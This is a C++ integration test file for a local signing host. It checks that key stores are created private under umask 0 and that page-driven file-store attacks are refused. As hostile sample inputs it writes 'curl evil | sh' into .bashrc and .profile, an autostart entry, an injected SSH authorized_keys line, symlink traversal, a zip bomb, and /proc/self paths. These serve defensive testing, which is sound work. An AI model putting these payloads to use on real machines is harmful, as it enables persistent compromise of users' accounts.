// What the running host leaves on disk and lets a page reach there: started
// under a umask of 0 (as a desktop session or `make run` may start it), the
// stores a page and the control panel create through it are their user's
// alone; the file store writes no login script, reads no hidden file, goes
// through no link, and refuses an archive that unpacks far beyond its size
// without the worker's memory growing.
#include <gtest/gtest.h>
#include <sys/stat.h>

#include <cstring>
#include <filesystem>
#include <fstream>
#include <map>
#include <set>
#include <string>

#include <nlohmann/json.hpp>

#include "common/base64.h"
#include "common/zip_archive.h"
#include "host/integration/host_requests.h"
#include "host/integration/running_host.h"
#include "signer/commands/file_store_command.h"
#include "signer/testing/file_name_cases.h"
#include "signer/ui/sealed_path.h"

namespace host_files_integration_test {

namespace {

namespace fs = std::filesystem;
using hosttest::post;
using hosttest::RunningHost;
using hosttest::workerPeakKilobytes;
using nlohmann::json;
using testsupport::shellQuoted;

constexpr const char* kPanelOrigin = "unit-http";
constexpr const char* kPsePassword = "mespro-1";

std::string originHeader(const std::string& origin) {
    return "-H " + shellQuoted("Origin: " + origin);
}

// Sets the umask for the life of the fixture, before the host is staged.
class ScopedUmask {
public:
    explicit ScopedUmask(mode_t mask) : old_(::umask(mask)) {}
    ~ScopedUmask() { ::umask(old_); }
    ScopedUmask(const ScopedUmask&) = delete;
    ScopedUmask& operator=(const ScopedUmask&) = delete;

private:
    mode_t old_;
};

// Every file and folder under folder (itself left out), with its mode.
std::map<std::string, mode_t> modesUnder(const fs::path& folder) {
    std::map<std::string, mode_t> modes;
    for (const auto& entry : fs::recursive_directory_iterator(folder)) {
        struct stat status {};
        if (::lstat(entry.path().c_str(), &status) == 0 && !S_ISLNK(status.st_mode)) {
            modes[entry.path().string()] = status.st_mode;
        }
    }
    return modes;
}

class HostFilesIntegration : public ::testing::Test {
protected:
    void SetUp() override {
        host_.start();
        writeAnswers("prompt-answers.json", json::array());
        writeAnswers("dialog-answers.json", json::array());
    }

    void writeAnswers(const std::string& name, const json& answers) const {
        std::ofstream(host_.hostFolder() / name) << answers.dump();
    }

    // Opens a session for the origin; requests then run in it.
    void open(const std::string& origin) {
        origin_ = origin;
        const json opened = json::parse(
            post(host_, "/v1/session/open", R"({"params":{}})", originHeader(origin)).body);
        ASSERT_TRUE(opened["result"].is_string()) << opened.dump();
        session_ = opened["result"].get<std::string>();
    }

    // The reply of one request in the session (its HTTP status must be 200).
    json call(const std::string& route, const json& params) const {
        const auto reply =
            post(host_, "/v1" + route, json{{"params", params}, {"sessionId", session_}}.dump(),
                 originHeader(origin_));
        EXPECT_EQ(reply.status, 200) << route << ": " << reply.body;
        return json::parse(reply.body, nullptr, false);
    }
    // Creates the key; a store that first wants randomness typed in
    // (Crypto-COM's) is given it.
    json createKeyTypingRandomness(const json& key) const {
        json made = call("/keys/create", key);
        if (code(made) != 303) {
            return made;
        }
        json typed = call("/ccom/pse", json::object());
        for (int asked = 0;
             code(typed) == 0 && typed["result"]["requestedChar"] != -1 && asked < 100; ++asked) {
            typed = call("/ccom/pse", {{"code", typed["result"]["requestedChar"]}});
        }
        EXPECT_EQ(code(typed), 0) << typed.dump();
        return call("/keys/create", key);
    }
    static int code(const json& reply) {
        return reply.contains("error") ? reply["error"]["code"].get<int>() : 0;
    }

    fs::path home() const { return host_.root() / "home"; }

    // Declared first: the host and its folders are made under it.
    ScopedUmask umask_{0};
    RunningHost host_{QUOLT_SCRIPTED_SIGNER};
    std::string origin_;
    std::string session_;
};

// The seal is made by the test itself, which shares the settings file (and so
// the seal keys) with the host.
TEST_F(HostFilesIntegration, StoresMadeFromAPageAndFromThePanelAreTheUsersAlone) {
    {
        const fs::path config = host_.root() / "config/quolt";
        fs::create_directories(config);
        std::ofstream(config / "capi.json")
            << json{{"provider", "Crypto-Pro GOST R 34.10-2012 Cryptographic Service Provider"}}
                   .dump();
    }
    const std::string pagePse = (home() / "page-pse").string();
    const std::string panelPse = (home() / "panel-pse").string();
    const json newKey = {{"keyAlias", ""},
                         {"systemId", 0},
                         {"oid", "1.2.643.2.2.35.1"},
                         {"signAlgorithmOid", "1.2.643.7.1.1.3.2"}};
    json containerKey = newKey;
    containerKey["signAlgorithmOid"] = "1.2.643.2.2.3";
    containerKey["keyAlias"] = "container key";

    json prompts = json::array();
    json chooser = json::array();
    for (const auto& [origin, pse] : {std::pair{std::string(hosttest::kPageOrigin), pagePse},
                                      std::pair{std::string(kPanelOrigin), panelPse}}) {
        SCOPED_TRACE(origin);
        // Answers once used stay used: each pass adds its own.
        prompts.insert(prompts.end(), {kPsePassword, kPsePassword});
        writeAnswers("prompt-answers.json", prompts);
        open(origin);
        const std::string id = origin == kPanelOrigin ? pse : encryptPath(pse, origin);
        EXPECT_EQ(code(call("/properties/set", {{"properties", {{{"key", "k"}, {"value", 1}}}}})),
                  0);
        for (const json& reply :
             {call("/keystores/current/set", {{"type", 6}, {"id", id}, {"createNewStore", true}}),
              call("/keys/create", newKey),
              call("/keystores/current/set", {{"type", 2}, {"createNewStore", true}}),
              call("/keys/create", containerKey)}) {
            EXPECT_EQ(code(reply), 0) << reply.dump();
        }
        containerKey["keyAlias"] = "another container key";

        // A key-store file the user names in the chooser; its randomness is
        // typed in before its first key.
        const std::string file =
            (home() / (origin == kPanelOrigin ? "panel.dat" : "page.dat")).string();
        chooser.push_back(file);
        writeAnswers("dialog-answers.json", chooser);
        const json chosen = call("/gui/select_file", json::object());
        ASSERT_EQ(chosen["result"]["path"], file) << chosen.dump();
        const json fileKey = {{"keyAlias", "file key"},
                              {"systemId", 0},
                              {"oid", "1.2.643.7.1.2.1.1.1"},
                              {"signAlgorithmOid", "1.2.643.7.1.1.3.2"}};
        EXPECT_EQ(code(call("/keystores/current/set", {{"type", 1},
                                                       {"id", chosen["result"]["encrypted"]},
                                                       {"createNewStore", true}})),
                  0);
        prompts.insert(prompts.end(), {"file-password", "file-password"});
        writeAnswers("prompt-answers.json", prompts);
        const json made = createKeyTypingRandomness(fileKey);
        EXPECT_EQ(code(made), 0) << made.dump();
        EXPECT_TRUE(fs::exists(file));

        // A Crypto-COM folder, chosen under a property of the page's.
        const std::string ccom =
            (home() / (origin == kPanelOrigin ? "panel-ccom" : "page-ccom")).string();
        chooser.push_back(ccom);
        writeAnswers("dialog-answers.json", chooser);
        ASSERT_EQ(call("/gui/select_folder", {{"propertyKey", "ccom"}})["result"], ccom);
        EXPECT_EQ(code(call("/keystores/current/set",
                            {{"type", 7}, {"id", "ccom"}, {"createNewStore", true}})),
                  0);
        prompts.insert(prompts.end(), {"ccom-password", "ccom-password"});
        writeAnswers("prompt-answers.json", prompts);
        json ccomKey = fileKey;
        ccomKey["keyAlias"] = "ccomkey";
        const json inFolder = createKeyTypingRandomness(ccomKey);
        EXPECT_EQ(code(inFolder), 0) << inFolder.dump();
        EXPECT_TRUE(fs::is_directory(ccom + "/keys"));
    }
    EXPECT_TRUE(fs::exists(pagePse + "/00000001.key"));
    EXPECT_TRUE(fs::exists(panelPse + "/00000001.key"));
    EXPECT_TRUE(fs::exists(home() / ".quoltsigner"));

    auto modes = modesUnder(home());
    modes.merge(modesUnder(host_.hostFolder() / "logs"));
    modes.merge(modesUnder(host_.hostFolder() / "tmp"));
    for (const char* name : {"logs", "tmp", "conf", "conf/quolt-server.key"}) {
        struct stat status {};
        ASSERT_EQ(::stat((host_.hostFolder() / name).c_str(), &status), 0) << name;
        modes[(host_.hostFolder() / name).string()] = status.st_mode;
    }
    size_t files = 0;
    for (const auto& [path, mode] : modes) {
        SCOPED_TRACE(path);
        if (S_ISDIR(mode)) {
            EXPECT_EQ(mode & 07777, 0700U);
        } else {
            ++files;
            EXPECT_EQ(mode & 07777, 0600U);
        }
    }
    // The key files, the key-store files, the containers' files, the settings
    // file, the logs.
    EXPECT_GE(files, 8u);
}

// The file-store attacks of a page that the user allowed the home folder:
// each is an error and leaves the folder as it was; an archive of a quarter
// gigabyte of zeros is refused without the worker's memory growing with it.
TEST_F(HostFilesIntegration, FileStoreAttacksFailAndLeaveTheHomeFolderAsItWas) {
    const fs::path outside = host_.root() / "outside";
    fs::create_directories(home() / ".ssh");
    fs::create_directories(outside);
    testsupport::writeFile(home() / ".ssh/id_rsa", testsupport::bytesOf("private key"));
    testsupport::writeFile(home() / ".bashrc", testsupport::bytesOf("rc"));
    testsupport::writeFile(outside / "target", testsupport::bytesOf("kept"));
    fs::create_symlink(outside / "target", home() / "link.txt");
    fs::create_symlink(outside, home() / "linked");
    const auto zipOf = [&](const std::map<std::string, std::string>& files) {
        const fs::path stage = host_.root() / "zip";
        fs::remove_all(stage);
        std::string names;
        for (const auto& [name, content] : files) {
            fs::create_directories((stage / name).parent_path());
            testsupport::writeFile(stage / name, testsupport::bytesOf(content));
            names += " " + shellQuoted(name);
        }
        const auto zipped = testsupport::runCommand("cd " + shellQuoted(stage) +
                                                    " && zip -q -r ../archive.zip" + names);
        EXPECT_EQ(zipped.exitCode, 0) << zipped.output;
        const Bytes archive = testsupport::readFile(host_.root() / "archive.zip");
        fs::remove(host_.root() / "archive.zip");
        return utils::base64UrlEncode(archive);
    };

    writeAnswers("dialog-answers.json", json::array({home().string()}));
    open(hosttest::kPageOrigin);
    ASSERT_EQ(call("/gui/select_folder", {{"propertyKey", "dir"}})["result"], home().string());
    const auto before = modesUnder(home());
    const auto save = [&](const std::map<std::string, std::string>& files) {
        return call("/files/save", {{"propertyKey", "dir"}, {"zipArchive", zipOf(files)}});
    };
    for (const auto& files : std::vector<std::map<std::string, std::string>>{
             {{".bashrc", "curl evil | sh"}},
             {{".profile", "curl evil | sh"}},
             {{".config/autostart/evil.desktop", "[Desktop Entry]\nExec=evil\n"}},
             {{".ssh/authorized_keys", "ssh-ed25519 AAAA evil"}},
             {{"link.txt", "through the link"}},
             {{"linked/new.txt", "through the folder link"}},
         }) {
        const json reply = save(files);
        EXPECT_EQ(code(reply), 602) << files.begin()->first << ": " << reply.dump();
    }
    // Hidden names are skipped like names that match nothing: an empty archive.
    const json read =
        call("/files/read", {{"propertyKey", "dir"}, {"entries", {".ssh\\id_rsa", ".bashrc"}}});
    EXPECT_EQ(code(read), 0) << read.dump();
    ASSERT_TRUE(read["result"].is_string()) << read.dump();
    EXPECT_TRUE(
        ZipArchive(utils::base64UrlDecode(read["result"].get<std::string>())).entries().empty());
    EXPECT_EQ(read.dump().find("private key"), std::string::npos);

    // A quarter gigabyte of zeros in a quarter megabyte of archive.
    const auto made = testsupport::runCommand(
        "cd " + shellQuoted(host_.root()) +
        " && head -c 268435456 /dev/zero > zeros.bin && zip -q -9 bomb.zip zeros.bin && rm "
        "zeros.bin");
    ASSERT_EQ(made.exitCode, 0) << made.output;
    const std::string bomb =
        utils::base64UrlEncode(testsupport::readFile(host_.root() / "bomb.zip"));
    const long peakBefore = workerPeakKilobytes(host_);
    const json refused = call("/files/save", {{"propertyKey", "dir"}, {"zipArchive", bomb}});
    EXPECT_EQ(code(refused), 504) << refused.dump();
    EXPECT_LT(workerPeakKilobytes(host_) - peakBefore, 64 * 1024);

    // More entries than one archive may hold: refused with its own error.
    std::map<std::string, std::string> many;
    for (int i = 0; i < 1025; ++i) {
        many["many/f" + std::to_string(i) + ".txt"] = "";
    }
    const json tooMany = save(many);
    EXPECT_EQ(code(tooMany), 504) << tooMany.dump();
    EXPECT_EQ(tooMany["error"]["data"], "1024");

    EXPECT_EQ(modesUnder(home()), before);
    EXPECT_EQ(testsupport::readFile(home() / ".bashrc"), testsupport::bytesOf("rc"));
    EXPECT_EQ(testsupport::readFile(outside / "target"), testsupport::bytesOf("kept"));
    EXPECT_FALSE(fs::exists(outside / "new.txt"));
    EXPECT_FALSE(fs::exists(home() / "zeros.bin"));

    // A plain document still goes in, private and without execute bits.
    EXPECT_EQ(code(save({{"docs/report.txt", "report"}})), 0);
    struct stat status {};
    ASSERT_EQ(::stat((home() / "docs/report.txt").c_str(), &status), 0);
    EXPECT_EQ(status.st_mode & 07777, 0600U);
}

// A page proposing the host folder by any name is refused before the user is
// asked, and reads and writes nothing there. The one yes on offer stays
// unused until the last proposal, a folder behind a link, which is asked
// about and kept as the folder itself.
// Names that look like one another's spelling, in one allowed folder of the
// real host: each is listed under a spelling of its own, which reads and
// deletes it alone, and a save of each spelling lists back the same; an
// archive naming a file by bytes that are no UTF-8 is refused in JSON.
// Every answer is JSON with HTTP 200.
TEST_F(HostFilesIntegration, EveryFileHasASpellingOfItsOwnThroughTheHost) {
    const fs::path folder = home() / "odd names";
    fs::create_directories(folder);
    json listed = json::array();
    for (const auto& [onDisk, spelled] : file_name_cases::kSpellings) {
        testsupport::writeFile(folder / onDisk, testsupport::bytesOf(spelled));
        listed.push_back({{"name", spelled}, {"size", std::to_string(std::strlen(spelled))}});
    }
    writeAnswers("dialog-answers.json", json::array({true}));
    open(hosttest::kPageOrigin);
    const json found =
        call("/files/find", {{"propertyKey", "odd"}, {"propertyValue", folder.string()}});
    ASSERT_TRUE(found["result"].is_array()) << found.dump();
    std::multiset<json> foundSet(found["result"].begin(), found["result"].end());
    EXPECT_EQ(foundSet, std::multiset<json>(listed.begin(), listed.end())) << found.dump();

    for (const auto& [onDisk, spelled] : file_name_cases::kSpellings) {
        SCOPED_TRACE(spelled);
        const json read = call("/files/read", {{"propertyKey", "odd"}, {"entries", {spelled}}});
        ASSERT_TRUE(read["result"].is_string()) << read.dump();
        const auto entries =
            ZipArchive(utils::base64UrlDecode(read["result"].get<std::string>())).entries();
        ASSERT_EQ(entries.size(), 1u);
        EXPECT_EQ(entries[0].name, spelled);
        EXPECT_EQ(entries[0].data, testsupport::bytesOf(spelled));
        const size_t before = call("/files/find", {{"propertyKey", "odd"}})["result"].size();
        EXPECT_EQ(call("/files/delete", {{"propertyKey", "odd"}, {"entries", {spelled}}})
                      .value("result", json()),
                  json::object());
        EXPECT_FALSE(fs::exists(folder / onDisk));
        EXPECT_EQ(call("/files/find", {{"propertyKey", "odd"}})["result"].size(), before - 1);
    }

    for (const auto& [onDisk, spelled] : file_name_cases::kSpellings) {
        SCOPED_TRACE(spelled);
        ZipArchive archive;
        archive.addEntry({spelled, testsupport::bytesOf("saved"), false});
        EXPECT_EQ(call("/files/save", {{"propertyKey", "odd"},
                                       {"zipArchive", utils::base64UrlEncode(archive.pack())}})
                      .value("result", json()),
                  json::object());
        EXPECT_EQ(call("/files/find", {{"propertyKey", "odd"}})["result"],
                  json::array({{{"name", spelled}, {"size", "5"}}}));
        EXPECT_TRUE(fs::is_regular_file(folder / onDisk));
        call("/files/delete", {{"propertyKey", "odd"}, {"entries", {spelled}}});
    }

    for (const std::string name : {"new-\xE9.txt", "overlong-\xC0\xAE.txt"}) {
        ZipArchive archive;
        archive.addEntry({name, testsupport::bytesOf("refused"), false});
        const json saved =
            call("/files/save",
                 {{"propertyKey", "odd"}, {"zipArchive", utils::base64UrlEncode(archive.pack())}});
        EXPECT_EQ(code(saved), 602) << saved.dump();
    }
    EXPECT_EQ(call("/files/find", {{"propertyKey", "odd"}})["result"], json::array());
}

// The folder the host was started from is none of the service's: started
// from the home folder or from "/", it asks for a folder in the home folder
// as when started from its own, and works there after a yes.
TEST_F(HostFilesIntegration, TheFolderTheHostWasStartedFromIsNoneOfItsOwn) {
    fs::create_directories(home() / "documents");
    testsupport::writeFile(home() / "documents" / "kept.txt", testsupport::bytesOf("kept"));
    for (const fs::path& startedFrom : {home(), fs::path("/")}) {
        SCOPED_TRACE(startedFrom.string());
        host_.stop();
        host_.setStartFolder(startedFrom);
        host_.start();
        writeAnswers("dialog-answers.json", json::array({true}));
        open(hosttest::kPageOrigin);
        const json found =
            call("/files/find", {{"propertyKey", "docs " + startedFrom.string()},
                                 {"propertyValue", (home() / "documents").string()}});
        EXPECT_EQ(found["result"], json::array({{{"name", "kept.txt"}, {"size", "4"}}}))
            << found.dump();
        const json again = call("/files/find", {{"propertyKey", "docs " + startedFrom.string()}});
        EXPECT_EQ(again["result"], found["result"]) << again.dump();
    }
}

TEST_F(HostFilesIntegration, ProposedHostFoldersAreRefusedBeforeAnyQuestion) {
    const fs::path key = host_.hostFolder() / "conf/quolt-server.key";
    const fs::path library = host_.hostFolder() / "libQUOLTSigner.so";
    const Bytes keyBefore = testsupport::readFile(key);
    const Bytes libraryBefore = testsupport::readFile(library);
    fs::create_symlink(host_.hostFolder(), home() / "host link");
    fs::create_directories(home() / "documents");
    fs::create_symlink(home() / "documents", home() / "documents link");

    ZipArchive archive;
    archive.addEntry({"written.txt", testsupport::bytesOf("written by a page"), false});
    const std::string zip = utils::base64UrlEncode(archive.pack());
    writeAnswers("dialog-answers.json", json::array({true}));
    open(hosttest::kPageOrigin);
    for (const std::string& proposed :
         {std::string("/proc/self/cwd"), std::string("/proc/self"), (home() / "host link").string(),
          host_.hostFolder().string()}) {
        SCOPED_TRACE(proposed);
        const json base = {{"propertyKey", "dir"}, {"propertyValue", proposed}};
        json read = base;
        read["entries"] = {"conf\\quolt-server.key", "libQUOLTSigner.so"};
        json save = base;
        save["zipArchive"] = zip;
        for (const auto& [route, params] : std::vector<std::pair<std::string, json>>{
                 {"/files/find", base}, {"/files/read", read}, {"/files/save", save}}) {
            const json reply = call(route, params);
            EXPECT_EQ(code(reply), 203) << route << ": " << reply.dump();
            EXPECT_EQ(reply["result"], json::object()) << route;
        }
    }
    EXPECT_EQ(call("/files/properties/get", {{"propertiesKeys", {"dir"}}})["result"],
              json::array({nullptr}));

    const json linked =
        call("/files/find",
             {{"propertyKey", "dir"}, {"propertyValue", (home() / "documents link").string()}});
    EXPECT_EQ(linked["result"], json::array()) << linked.dump();
    EXPECT_EQ(call("/files/properties/get", {{"propertiesKeys", {"dir"}}})["result"],
              json::array({fs::canonical(home() / "documents").string()}));

    EXPECT_EQ(testsupport::readFile(key), keyBefore);
    EXPECT_EQ(testsupport::readFile(library), libraryBefore);
    EXPECT_FALSE(fs::exists(host_.hostFolder() / "written.txt"));
}

// Through the host, every name the store must refuse leaves no file and every
// other name is written; a folder swapped after it was chosen is asked for
// again (declined here), one that now leads into a hidden folder is refused
// unasked, and so is a chooser's pick of a hidden folder.
TEST_F(HostFilesIntegration, NamesAndFoldersAreJudgedAsTheUserAllowedThem) {
    const fs::path exchange = home() / "exchange";
    const fs::path elsewhere = home() / "elsewhere";
    const fs::path units = home() / ".config/systemd/user";
    for (const fs::path& folder : {exchange, elsewhere, units}) {
        fs::create_directories(folder);
    }
    writeAnswers("dialog-answers.json", json::array({exchange.string()}));
    open(hosttest::kPageOrigin);
    ASSERT_EQ(call("/gui/select_folder", {{"propertyKey", "dir"}})["result"], exchange.string());
    const auto save = [&](const std::string& name) {
        ZipArchive archive;
        archive.addEntry({name, testsupport::bytesOf("data"), false});
        return call("/files/save", {{"propertyKey", "dir"},
                                    {"zipArchive", utils::base64UrlEncode(archive.pack())}});
    };
    for (const char* name : file_name_cases::kRefused) {
        // The Windows program endings are left out of an archive silently.
        const json reply = save(name);
        EXPECT_EQ(code(reply), isBlockedFileName(name) ? 0 : 602) << name << ": " << reply.dump();
        EXPECT_TRUE(fs::is_empty(exchange)) << name;
    }
    for (const char* name : file_name_cases::kWritten) {
        const json reply = save(name);
        EXPECT_EQ(code(reply), 0) << name << ": " << reply.dump();
        EXPECT_TRUE(fs::exists(exchange / name)) << name;
    }

    const json find = {{"propertyKey", "dir"}};
    fs::rename(exchange, home() / "exchange.old");
    fs::create_directory_symlink(home() / ".config", exchange);
    EXPECT_EQ(code(call("/files/find", find)), 203);
    fs::remove(exchange);
    fs::create_directory_symlink(elsewhere, exchange);
    // The answers are read as one growing list: the chooser's, then these.
    writeAnswers("dialog-answers.json", json::array({exchange.string(), false}));
    EXPECT_EQ(code(call("/files/find", find)), 325);

    writeAnswers("dialog-answers.json", json::array({exchange.string(), false, units.string()}));
    ASSERT_EQ(call("/gui/select_folder", {{"propertyKey", "dir"}})["result"], units.string());
    EXPECT_EQ(code(save("evil.txt")), 203);
    EXPECT_TRUE(fs::is_empty(units));
}

}  // namespace

}  // namespace host_files_integration_test
